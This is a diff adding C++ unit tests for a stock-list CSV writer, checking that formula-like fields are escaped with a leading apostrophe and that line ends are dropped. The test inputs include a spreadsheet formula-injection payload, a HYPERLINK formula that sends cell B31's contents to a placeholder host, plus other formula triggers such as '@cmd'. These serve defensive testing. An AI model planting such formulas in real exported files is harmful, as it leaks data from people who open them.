@@ -28,12 +28,52 @@ TEST(CsvFile, QuotesFieldsWithSeparatorsQuotesLineEndsOrOuterBlanks) {
       {"carriage\rreturn", "\"carriage\rreturn\""},
       {" lead", "\" lead\""},
       {"trail ", "\"trail \""},
-      {"\ttab", "\"\ttab\""},
+      {"\ttab", "'\ttab"},
       {"tab\t", "\"tab\t\""},
       {"in\tside", "in\tside"},
-      {"=SUM(A1)", "=SUM(A1)"},
+      {"=SUM(A1)", "'=SUM(A1)"},
       {"caf\xe9 \x80\xff", "caf\xe9 \x80\xff"},
       {"'single'", "'single'"},
+  };
+  for (const auto& c : cases) {
+    std::string out = "x";
+    appendCsvField(out, c.field);
+    EXPECT_EQ(out, "x" + c.written) << c.field;
+  }
+}
+
+// A text a spreadsheet would run as a formula gets a leading "'", a plain number does not; the
+// line end the reading left at a text's end is dropped, any other CR or LF quoted.
+TEST(CsvFile, GuardsFormulasAndDropsTheLineEndOfTexts) {
+  const struct {
+    std::string field, written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x/?\"&B31)", "\"'=HYPERLINK(\"\"http://x/?\"\"&B31)\""},
+      {"=1+2", "'=1+2"},
+      {"+SUM(A1)", "'+SUM(A1)"},
+      {"-2+3", "'-2+3"},
+      {"@cmd", "'@cmd"},
+      {"\tTAB", "'\tTAB"},
+      {"\rCR", "\"'\rCR\""},
+      {"-", "'-"},
+      {"+", "'+"},
+      {"-.", "'-."},
+      {"-1e", "'-1e"},
+      {"-5.00", "-5.00"},
+      {"+5", "+5"},
+      {"-.5", "-.5"},
+      {"-5.", "-5."},
+      {"-1.5e+3", "-1.5e+3"},
+      {"-2E7", "-2E7"},
+      {"=", "'="},
+      {"a=b", "a=b"},
+      {"61.73\n", "61.73"},
+      {"61.73\r\n", "61.73"},
+      {"\n", ""},
+      {"\r\n", ""},
+      {"=X\r\n", "'=X"},
+      {"in\nside\n", "\"in\nside\""},
+      {" lead\n", "\" lead\""},
   };
   for (const auto& c : cases) {
     std::string out = "x";
@@ -76,6 +116,8 @@ StockRow stock(const std::string& code, const std::string& name, char rankClass,
   row.groupLetter = group;
   row.referencePrice = reference;
   row.targetPrice = target;
+  row.referenceQuoted = reference != kNotFound;
+  row.targetQuoted = target != kNotFound;
   return row;
 }
 
@@ -93,6 +135,7 @@ TEST(CsvFile, ListsTheRankedStocksInRankedOrderThenTheOthersWithTheirReason) {
   table.stocks[3].performance = 10;
   table.stocks[3].mark = 'J';
   table.stocks[5].performance = -5;
+  table.stocks[2].referenceQuoted = table.stocks[4].referenceQuoted = true;  // dropped later
   StockOutcomes outcomes;
   startOutcomes(outcomes, table);
   outcomes.status[0] = StockStatus::noReferenceQuote;
@@ -109,6 +152,24 @@ TEST(CsvFile, ListsTheRankedStocksInRankedOrderThenTheOthersWithTheirReason) {
             ",NOREF,No reference,A,T,,12.00,,30,N,no reference quote\r\n"
             ",NOTGT,No target,B,,31.50,,,,N,no target quote\r\n"
             ",ZERO,Zero,,t,0.00,5.00,,,N,cannot be ranked\r\n");
+}
+
+// Whether a stock has a price is whether a quote gave it one: a quote's text "Not found!" is
+// written as read; the price texts and the list's fields lose the line end the reading left.
+TEST(CsvFile, WritesThePriceTextsAsReadWithoutTheirLineEnds) {
+  StockTable table;
+  table.stocks = {stock("NF", "Text read", 'A', 'B', "1.00\r\n", "Not found!"),
+                  stock("SHORT", "Short line", '\n', 0, "Not found!", "2.00\n")};
+  table.stocks[0].targetQuoted = true;
+  table.stocks[1].referenceQuoted = true;
+  StockOutcomes outcomes;
+  startOutcomes(outcomes, table);
+  outcomes.referencePrices = {"1.00\r\n", "Not found!"};
+  outcomes.status[1] = StockStatus::cannotBeRanked;
+  std::string text = csvText(table, {0}, outcomes);
+  EXPECT_EQ(text.substr(text.find("\r\n") + 2),
+            "1,NF,Text read,A,B,1.00,Not found!,0,,N,not reported\r\n"
+            ",SHORT,Short line,,,Not found!,2.00,,,N,cannot be ranked\r\n");
 }
 
 TEST(CsvFile, EndsEveryTextAtItsFirstZeroByteAsTheReportDoes) {
